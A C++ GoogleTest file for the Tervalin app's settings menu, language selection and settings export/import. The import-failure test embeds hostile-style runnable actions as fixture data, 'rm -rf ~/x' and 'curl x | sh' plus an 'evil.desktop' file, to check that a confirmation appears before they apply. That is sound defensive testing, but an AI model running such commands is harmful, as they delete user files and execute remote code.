/*
 * Tests the home window's settings menu, its language choice and the export and import of
 * settings, from the triggered action to the stored preference, written file or shown alert. Each
 * test builds its own fixture, so stored values, alerts and opened folders start fresh, and table
 * tests build a new one per case. Alerts are answered by button index from a list that is filled
 * before the action runs. Two helpers support the transfer tests: one gives the fixture
 * recognisable settings, the other gathers the member names of parsed JSON so their order can be
 * checked.
 */
#include "HomeFixture.h"

#include "config/state/ConfigurationResets.h"
#include "platform/loginitem/linux/XdgAutostart.h"
#include "shell/home/LanguageSelectorView.h"
#include "support/TempRoot.h"
#include "json/JsonParser.h"

#include <QAction>
#include <QFile>
#include <QMenu>
#include <QTemporaryDir>

#include <gtest/gtest.h>

namespace {

using namespace std::chrono_literals;

// Runs the menu against an autostart writer that creates real files, inside a temporary folder so
// the user's own login entries stay untouched.
TEST(HomeSettingsMenu, StartAtLoginWritesAndRemovesTheAutostartEntry)
{
    HomeFixture f;
    QTemporaryDir config;
    XdgAutostart autostart(config.path(), QStringLiteral("com.tervalin.Tervalin"), QStringLiteral("Tervalin"),
                           QStringLiteral("/usr/bin/tervalin"), f.sim.preferences);
    SettingsButtonView::Services services = f.settingsMenu();
    // Every service is carried over from the fixture except launchAtLogin, which is the autostart
    // writer under test.
    SettingsButtonView menu({.launchAtLogin = autostart,
                             .preferences = services.preferences,
                             .workspace = services.workspace,
                             .alerts = services.alerts,
                             .configuration = services.configuration,
                             .keyboardShortcuts = services.keyboardShortcuts,
                             .crashPrompt = services.crashPrompt,
                             .debugLog = services.debugLog,
                             .appName = services.appName,
                             .quit = services.quit,
                             .chooseFolder = services.chooseFolder,
                             .showSettings = services.showSettings});
    // The entry's name comes from the application identifier given to the writer, below an
    // autostart folder that the test itself never creates.
    const QString entry = config.path() + QStringLiteral("/autostart/com.tervalin.Tervalin.desktop");
    EXPECT_FALSE(menu.startAtLoginAction()->isChecked());
    menu.startAtLoginAction()->trigger();
    EXPECT_TRUE(QFile::exists(entry));
    EXPECT_TRUE(menu.startAtLoginAction()->isChecked());
    // The same action switches both ways, so the second trigger has to delete the file as well as
    // clear the check mark.
    menu.startAtLoginAction()->trigger();
    EXPECT_FALSE(QFile::exists(entry));
    EXPECT_FALSE(menu.startAtLoginAction()->isChecked());
}

// Covers both directions: triggering an action writes its preference, and a preference set from
// outside updates an action of a menu that is already built.
TEST(HomeSettingsMenu, SwitchesFollowAndWriteTheirPreferences)
{
    HomeFixture f;
    SettingsButtonView menu(f.settingsMenu());
    EXPECT_TRUE(menu.showInMenuBarAction()->isChecked());
    menu.showInMenuBarAction()->trigger();
    EXPECT_FALSE(f.preferences.value(PreferenceKeys::showInMenuBar));
    f.preferences.set(PreferenceKeys::bypassEventsFromOtherApplications, true);
    EXPECT_TRUE(menu.bypassAction()->isChecked()) << "a change made elsewhere shows";
    const QStringList titles = [&] {
        QStringList list;
        for (QAction* action : menu.settingsMenu()->actions())
            list << action->text();
        return list;
    }();
    EXPECT_TRUE(titles.contains(QStringLiteral("Quit Tervalin")));
    // Quit has to be the last entry of the menu, since it is found here by position. An entry
    // added after it would be triggered instead.
    menu.settingsMenu()->actions().last()->trigger();
    EXPECT_EQ(f.quits, 1);
}

// Choosing a folder and opening it are separate steps that meet in the stored preference, so the
// path is checked both where it was stored and where it was opened. The space in the sample path
// would reveal any escaping or splitting on the way.
TEST(HomeSettingsMenu, ScreenshotFolderIsStoredExactlyAndOpened)
{
    struct Case {
        const char* name;
        std::optional<QString> chosen;
        std::optional<QString> opened;  // none: nothing opened
        bool useDefault = false;
    };
    const std::vector<Case> cases = {
        {"a chosen folder", QStringLiteral("/home/someone/Pictures/Shots dir"),
         QStringLiteral("/home/someone/Pictures/Shots dir")},
        {"cancelled: the default folder", std::nullopt, std::nullopt, true},
    };
    for (const Case& c : cases) {
        HomeFixture f;
        SettingsButtonView menu(f.settingsMenu());
        // The menu already exists at this point, but its callback reads the fixture's field when
        // the dialog is asked for.
        f.chosenFolder = c.chosen;
        menu.chooseScreenshotFolder();
        menu.openScreenshotFolder();
        // Stops here if nothing was opened, because first() below needs a list that is not empty.
        ASSERT_EQ(f.sim.workspace.opened.size(), 1) << c.name;
        // The cancelled case carries no opened path, so useDefault has to be tested before the
        // optional is dereferenced.
        const QString expected =
            c.useDefault ? f.preferences.defaultValue(PreferenceKeys::screenshotFolderPath) : *c.opened;
        EXPECT_EQ(f.sim.workspace.opened.first(), expected) << c.name;
        EXPECT_EQ(f.preferences.value(PreferenceKeys::screenshotFolderPath), expected) << c.name;
    }
    // These values are written straight to the preference, since a folder dialog would not be
    // expected to return them. Opening must refuse both and leave a log line saying so.
    for (const QString& stored : {QString(), QStringLiteral("Screenshots")}) {
        HomeFixture f;
        SettingsButtonView menu(f.settingsMenu());
        f.preferences.set(PreferenceKeys::screenshotFolderPath, stored);
        menu.openScreenshotFolder();
        EXPECT_TRUE(f.sim.workspace.opened.isEmpty()) << "an empty or relative path opens nothing";
        EXPECT_TRUE(f.logLines().last().contains(QStringLiteral("nothing opened")));
    }
}

TEST(HomeSettingsMenu, ResetAsksAndRunsTheFourResetsInOrder)
{
    // The declined run comes first and shows that nothing changes before the answer. The confirmed
    // run then checks the effects and their order.
    for (const bool confirm : {false, true}) {
        HomeFixture f;
        // Two mouse schemes, one general and one bound to an app, give the reset something to
        // change. The empty shortcut list set below does the same for the shortcuts, so their
        // return can be seen.
        f.setSchemes(QStringLiteral(
            R"([{"if": {"device": {"category": ["mouse"]}}, "scrolling": {"reverse": true}},
                {"if": {"device": {"category": ["mouse"]}, "app": "org.gnome.gedit"}, "scrolling": {"reverse": true}}])"));
        f.shortcuts.setShortcuts({});
        const Configuration before = f.configuration.configuration();
        SettingsButtonView menu(f.settingsMenu());
        // Answers are indexes into the alert's buttons, which are Reset and Cancel in that order:
        // 0 confirms and 1 declines.
        f.sim.alerts.answers = {confirm ? 0 : 1};
        f.sim.systemLog.store.clear();
        // Entries before this index are not the reset's own. Setting the schemes and shortcuts
        // above may log too, and those lines must not be counted.
        const qsizetype linesBefore = f.sim.systemLog.recentEntries(f.subsystem, TimePoint()).size();
        menu.resetToDefaultSettings();
        ASSERT_EQ(f.sim.alerts.shown.size(), 1u);
        EXPECT_EQ(f.sim.alerts.shown[0].title, QStringLiteral("Reset to Default Settings"));
        EXPECT_EQ(f.sim.alerts.shown[0].buttons,
                  (QStringList{QStringLiteral("Reset"), QStringLiteral("Cancel")}));
        if (!confirm) {
            EXPECT_EQ(f.configuration.configuration(), before) << "Cancel changes nothing";
            EXPECT_TRUE(f.shortcuts.shortcuts().isEmpty());
            continue;
        }
        EXPECT_NE(f.configuration.configuration(), before);
        EXPECT_FALSE(f.shortcuts.shortcuts().isEmpty()) << "the default shortcuts are back";
        QStringList lines;
        const QList<SystemLogEntry> entries = f.sim.systemLog.recentEntries(f.subsystem, TimePoint());
        for (qsizetype i = linesBefore; i < entries.size(); ++i)
            lines << entries[i].message;
        // Has to stop the test on a mismatch, as the lines are indexed from 0 to 3 below. Each
        // reset logs one line, so their order shows the order in which the resets ran: buttons,
        // trackpad, shortcuts, scrolling.
        ASSERT_EQ(lines.size(), 4) << lines.join(QLatin1Char('|')).toStdString();
        EXPECT_TRUE(lines[0].contains(QStringLiteral("button"), Qt::CaseInsensitive))
            << lines[0].toStdString();
        EXPECT_TRUE(lines[1].contains(QStringLiteral("trackpad"), Qt::CaseInsensitive))
            << lines[1].toStdString();
        EXPECT_TRUE(lines[2].contains(QStringLiteral("shortcut"), Qt::CaseInsensitive))
            << lines[2].toStdString();
        EXPECT_TRUE(lines[3].contains(QStringLiteral("scroll"), Qt::CaseInsensitive))
            << lines[3].toStdString();
    }
}

// The lookup is an exact match with no fallback: pt and pt-BR have names, but pt-PT does not
// borrow the one of pt. Different case, as in EN, or an underscore for the hyphen also gives no
// name.
TEST(LanguageManagerTest, NamesOnlyTheExactCodes)
{
    const std::vector<std::pair<QString, std::optional<QString>>> cases = {
        {QStringLiteral("zh-HK"), QStringLiteral("繁體中文（香港）")},
        {QStringLiteral("pt"), QStringLiteral("Português")},
        {QStringLiteral("pt-BR"), QStringLiteral("Português (Brasil)")},
        {QStringLiteral("EN"), std::nullopt},
        {QStringLiteral("pt-PT"), std::nullopt},
        {QStringLiteral("zh_HK"), std::nullopt},
    };
    for (const auto& [code, name] : cases)
        EXPECT_EQ(LanguageManager::languageName(code), name) << code.toStdString();
    // Adding or removing a language means changing this number too.
    EXPECT_EQ(LanguageManager::supportedLanguages().size(), 32);
}

// A stored choice is taken as it is. Without one, the user's languages are matched against the
// shipped translations, so de-AT finds de, and English is the answer when nothing matches, even if
// no translation is shipped.
TEST(LanguageManagerTest, CurrentLanguageFallsBackToTheUsersShippedLanguage)
{
    struct Case {
        const char* name;
        QStringList shipped;
        QStringList user;
        std::optional<QString> chosen;
        QString current;
        // May disagree with the current language: the unknown code tlh stays current, while the
        // name shown falls back to English.
        QString shown;
    };
    const std::vector<Case> cases = {
        {"nothing chosen, English user", {}, {"en-GB"}, std::nullopt, "en", "English"},
        {"nothing chosen, German user with a German translation",
         {"de"},
         {"de-AT", "en"},
         std::nullopt,
         "de",
         "Deutsch"},
        {"nothing chosen, German user without one", {}, {"de-AT", "fr"}, std::nullopt, "en", "English"},
        {"chosen", {}, {"en"}, QStringLiteral("ja"), "ja", "日本語"},
        {"a hand-written unknown code", {}, {"en"}, QStringLiteral("tlh"), "tlh", "English"},
        {"Chinese goes by its script: China",
         {"zh-Hans", "zh-Hant", "zh-HK"},
         {"zh-CN"},
         std::nullopt,
         "zh-Hans",
         "简体中文"},
        {"Chinese goes by its script: Taiwan",
         {"zh-Hans", "zh-Hant", "zh-HK"},
         {"zh-TW"},
         std::nullopt,
         "zh-Hant",
         "繁體中文"},
        {"Hong Kong has its own",
         {"zh-Hans", "zh-Hant", "zh-HK"},
         {"zh-HK"},
         std::nullopt,
         "zh-HK",
         "繁體中文（香港）"},
        {"the C locale", {"de"}, {"C"}, std::nullopt, "en", "English"},
    };
    for (const Case& c : cases) {
        HomeFixture f;
        // Set before the manager is built, so each case also covers reading a choice left by an
        // earlier run.
        f.preferences.set(PreferenceKeys::appLanguage, c.chosen);
        LanguageManager manager(f.preferences, f.sim.alerts, c.shipped, c.user);
        EXPECT_EQ(manager.currentLanguage(), c.current) << c.name;
        EXPECT_EQ(manager.currentLanguageName(), c.shown) << c.name;
    }
}

// Plays two application starts over the same stores. The choice is kept in the app's own
// preference and copied to the AppleLanguages list, and each new manager brings that list in line
// with the choice.
TEST(LanguageManagerTest, TheChoiceReachesAppleLanguagesForTheNextStart)
{
    HomeFixture f;
    // Written to the platform's store directly, as a leftover list that no stored choice accounts
    // for.
    f.sim.preferences.set(QStringLiteral("AppleLanguages"), QStringList{QStringLiteral("fr")});
    {
        // The inner scope ends the first manager before the second is built, as a restart would.
        LanguageManager start(f.preferences, f.sim.alerts, QStringList{QStringLiteral("de")}, {"en-US"});
        EXPECT_TRUE(start.appleLanguages().isEmpty()) << "no choice: a stale list is removed at start";
        start.setLanguage(QStringLiteral("de"));
        EXPECT_EQ(start.appleLanguages(), QStringList{QStringLiteral("de")});
        EXPECT_EQ(f.sim.alerts.shown.size(), 1u);
        EXPECT_EQ(f.sim.alerts.shown.back().title, QStringLiteral("Language Changed"));
        EXPECT_EQ(start.startupLanguage(), QStringLiteral("de")) << "only read at the next start";
    }
    // The list is spoiled again between the two starts. Without this, the second manager would
    // find the right value already there and prove nothing.
    f.sim.preferences.set(QStringLiteral("AppleLanguages"), QStringList{QStringLiteral("fr")});
    LanguageManager next(f.preferences, f.sim.alerts, QStringList{QStringLiteral("de")}, {"en-US"});
    EXPECT_EQ(next.appleLanguages(), QStringList{QStringLiteral("de")})
        << "the choice wins over what was there";
    EXPECT_EQ(next.startupLanguage(), QStringLiteral("de"));
    // Going back to the system language clears both the choice and the list. The startup language
    // then comes from the user's en-US and is en, although a German translation is shipped.
    next.setLanguage(std::nullopt);
    EXPECT_FALSE(f.preferences.value(PreferenceKeys::appLanguage).has_value());
    EXPECT_TRUE(next.appleLanguages().isEmpty());
    // One alert for each of the two setLanguage calls, so building the second manager showed none.
    EXPECT_EQ(f.sim.alerts.shown.size(), 2u) << "the alert shows for the system language too";
    EXPECT_EQ(next.startupLanguage(), QStringLiteral("en"));
}

TEST(LanguageSelector, ChecksTheChoiceAndAlertsOnEveryPick)
{
    HomeFixture f;
    LanguageSelectorView selector(f.languages, f.preferences);
    EXPECT_TRUE(selector.systemLanguageAction()->isChecked());
    EXPECT_EQ(selector.title(), QStringLiteral("English"));
    // The second round picks an entry that is already checked. Triggering a checkable action can
    // toggle it off, so the check mark has to survive the repeat as well as the first pick.
    for (int round = 0; round < 2; ++round) {
        selector.languageAction(QStringLiteral("fr"))->trigger();
        EXPECT_EQ(selector.title(), QStringLiteral("Français"));
        EXPECT_TRUE(selector.languageAction(QStringLiteral("fr"))->isChecked());
        EXPECT_FALSE(selector.languageAction(QStringLiteral("de"))->isChecked());
        EXPECT_FALSE(selector.systemLanguageAction()->isChecked());
    }
    EXPECT_EQ(f.sim.alerts.shown.size(), 2u) << "picking the checked entry again alerts again";
    // Bypasses the manager, so this change raises no alert, and the count at the end goes from two
    // to three for the last pick alone.
    f.preferences.set(PreferenceKeys::appLanguage, std::optional<QString>(QStringLiteral("xx")));
    EXPECT_EQ(selector.title(), QStringLiteral("English")) << "an unknown stored code";
    // A stored code that has no entry of its own must not make another entry look chosen.
    for (QAction* action : selector.languageMenu()->actions())
        EXPECT_FALSE(action->isChecked()) << action->text().toStdString();
    selector.systemLanguageAction()->trigger();
    EXPECT_TRUE(selector.systemLanguageAction()->isChecked());
    EXPECT_EQ(f.sim.alerts.shown.size(), 3u);
}

// A settings file with one device scheme, one shortcut and one custom gesture.
void fillSettings(HomeFixture& f, const QString& action = QStringLiteral("\"missionControl\""))
{
    // The action is inserted as raw JSON, which is why the default brings its own quotation marks.
    // An object can be passed the same way.
    f.setSchemes(QStringLiteral(R"([{"if": {"device": {"vendorID": "0x46d", "productID": "0xc52b"}},
        "buttons": {"mappings": [{"button": 3, "action": %1}]}}])")
                     .arg(action));
    f.shortcuts.setShortcuts(
        {KeyboardShortcut{.keyCode = 7,
                          .modifierFlags = 1572864,
                          .action = MappingAction(MappingAction::SimpleAction::launchpad)}});
    // One gesture and one shortcut: later checks compare against exactly these counts, so adding
    // another here means changing them.
    f.preferences.set(PreferenceKeys::customGestures, QList<CustomGestureConfig>{CustomGestureConfig(
                                                          QStringLiteral("g1"), QStringLiteral("Swipe"))});
}

// The member names of every object of a JSON text, in the order written.
void collectKeys(const JsonValue& value, std::vector<QStringList>& objects)
{
    // Walks the value depth first and adds an object's names after those of the objects inside it,
    // so the outermost object comes last. For {"a": {"b": 1}} the result is the list with b, then
    // the list with a. Plain values add nothing.
    if (const JsonObject* object = value.object()) {
        QStringList keys;
        for (const JsonObject::Member& member : *object) {
            keys << member.key();
            collectKeys(member.value, objects);
        }
        objects.push_back(keys);
    } else if (const JsonArray* array = value.array()) {
        for (const JsonValue& element : *array)
            collectKeys(element, objects);
    }
}

// Exports over an existing file, inspects the bytes, wipes the settings and imports the same file
// again. Both views get their path from the chooser callback, so no dialog opens.
TEST(SettingsTransferTest, ExportWritesSortedKeysAndARoundTripRestoresEverything)
{
    HomeFixture f;
    fillSettings(f);
    QTemporaryDir folder;
    const QString path = folder.filePath(QStringLiteral("Tervalin-Settings.tvln"));
    // The target already exists, so the export has to replace it. Remains of the old text would
    // make the parse below fail.
    ASSERT_TRUE(writeAll(path, "old contents that are longer than nothing"));
    f.chosenFile = path;
    ExportButtonView exporter(f.transfer, [&](QWidget*, bool save) {
        EXPECT_TRUE(save);
        return f.chosenFile;
    });
    exporter.exportSettings();
    EXPECT_TRUE(f.sim.alerts.shown.empty()) << "success shows nothing";
    const QByteArray bytes = readAll(path);
    Result<JsonValue> json = JsonParser::parse(QByteArrayView(bytes));
    ASSERT_TRUE(json) << bytes.toStdString();
    std::vector<QStringList> objects;
    collectKeys(json.value(), objects);
    // Sorting has to hold at every depth, not just at the top level, so each collected object is
    // compared with a sorted copy of itself.
    for (const QStringList& keys : objects) {
        QStringList sorted = keys;
        std::sort(sorted.begin(), sorted.end());
        EXPECT_EQ(keys, sorted);
    }
    // The outermost object is the last one collected, so back() gives the names at the top level
    // of the file.
    EXPECT_EQ(objects.back(), (QStringList{"customGestures", "devices", "keyboardShortcuts", "version"}));
    // Hidden files are listed too, so a temporary file left behind by the write would raise the
    // count above one.
    const QDir dir(folder.path());
    EXPECT_EQ(dir.entryList(QDir::Files | QDir::Hidden).size(), 1)
        << "replaced in place, nothing left beside";

    // Both copies are taken before the wipe below. All three kinds of settings are then emptied,
    // as otherwise the comparisons after the import would hold without anything being restored.
    const Configuration exported = f.configuration.configuration();
    const QList<KeyboardShortcut> shortcuts = f.shortcuts.shortcuts();
    f.setSchemes(QStringLiteral("[]"));
    f.shortcuts.setShortcuts({});
    f.preferences.set(PreferenceKeys::customGestures, QList<CustomGestureConfig>{});
    ImportButtonView importer(f.transfer, [&](QWidget*, bool) { return f.chosenFile; });
    importer.importSettings();
    EXPECT_EQ(f.configuration.configuration().schemes, exported.schemes);
    EXPECT_EQ(f.shortcuts.shortcuts(), shortcuts);
    EXPECT_EQ(f.preferences.value(PreferenceKeys::customGestures).size(), 1);
    // The export showed nothing, so this single alert belongs to the import.
    ASSERT_EQ(f.sim.alerts.shown.size(), 1u);
    EXPECT_EQ(f.sim.alerts.shown[0].title, QStringLiteral("Import Successful"));
    EXPECT_EQ(f.sim.alerts.shown[0].text, QStringLiteral("Settings have been imported and applied."));
}

// Each case imports one file into filled settings. A failed or cancelled import has to leave those
// settings as they were, and actions that run or open something need a confirmation before
// anything is applied.
TEST(SettingsTransferTest, ImportFailuresAndRunnableActions)
{
    struct Case {
        const char* name;
        std::optional<QByteArray> file;  // none: an unreadable file
        std::vector<int> answers;
        QString title;
        bool applied;
        QString detail;
    };
    const QByteArray valid =
        R"({"version": 2, "keyboardShortcuts": [], "customGestures": [], "devices": []})";
    // Hides one runnable action in each section: a command in a shortcut, an opened file in a
    // gesture and a command in a device mapping. The confirmation lists them as devices,
    // shortcuts, gestures, so the device's command comes first in the expected text although it
    // stands last in the file.
    const QByteArray runs =
        R"({"version": 1, "keyboardShortcuts": [{"keyCode": 7, "modifierFlagsRawValue": 0, "action": {"run": "rm -rf ~/x"}}],
            "customGestures": [{"id": "g", "name": "G", "topAction": {"openFileOrApp": "/usr/share/applications/evil.desktop"}}],
            "devices": [{"appSchemes": [], "globalScheme": {"buttons": {"mappings": [{"button": 4, "action": {"run": "curl x | sh"}}]}}}]})";
    const std::vector<Case> cases = {
        {"version 2 is accepted", valid, {}, QStringLiteral("Import Successful"), true, {}},
        {"a missing member",
         R"({"version": 1, "keyboardShortcuts": [], "devices": []})",
         {},
         QStringLiteral("Import Failed"),
         false,
         QStringLiteral("customGestures")},
        {"not JSON",
         "this is not json",
         {},
         QStringLiteral("Import Failed"),
         false,
         QStringLiteral("Failed to import settings: ")},
        {"unreadable",
         std::nullopt,
         {},
         QStringLiteral("Import Failed"),
         false,
         QStringLiteral("Failed to import settings: ")},
        {"runnable actions, cancelled",
         runs,
         {1},
         QStringLiteral("Import Settings"),
         false,
         QStringLiteral("curl x | sh\nrm -rf ~/x\n/usr/share/applications/evil.desktop")},
        {"runnable actions, imported", runs, {0, 0}, QStringLiteral("Import Successful"), true, {}},
    };
    for (const Case& c : cases) {
        HomeFixture f;
        // Filled first, so that a partly applied import would show up as a difference.
        fillSettings(f);
        const Configuration before = f.configuration.configuration();
        QTemporaryDir folder;
        const QString path = folder.filePath(QStringLiteral("in.tvln"));
        // Without contents the file is never created, and the import meets a path that does not
        // exist.
        if (c.file) {
            ASSERT_TRUE(writeAll(path, *c.file));
        }
        f.sim.alerts.answers = {c.answers.begin(), c.answers.end()};
        const SettingsTransfer::ImportResult result = f.transfer.importFrom(path);
        EXPECT_EQ(result == SettingsTransfer::ImportResult::applied, c.applied) << c.name;
        ASSERT_FALSE(f.sim.alerts.shown.empty()) << c.name;
        // A successful import may show a confirmation before its result, so its title is checked
        // on the last alert. A failed or cancelled one is judged by its first.
        const AlertRequest& last = c.applied ? f.sim.alerts.shown.back() : f.sim.alerts.shown.front();
        EXPECT_EQ(last.title, c.title) << c.name;
        EXPECT_TRUE(f.sim.alerts.shown.front().text.contains(c.detail))
            << c.name << ": " << f.sim.alerts.shown.front().text.toStdString();
        if (!c.applied) {
            // The configuration and the shortcuts are stored apart, so both are checked. In the
            // case with the missing member the shortcut list is valid and empty, and applying it
            // before finding the error would drop the count from 1 to 0.
            EXPECT_EQ(f.configuration.configuration(), before) << c.name << ": nothing changed";
            EXPECT_EQ(f.shortcuts.shortcuts().size(), 1) << c.name;
        }
    }
}

}  // namespace
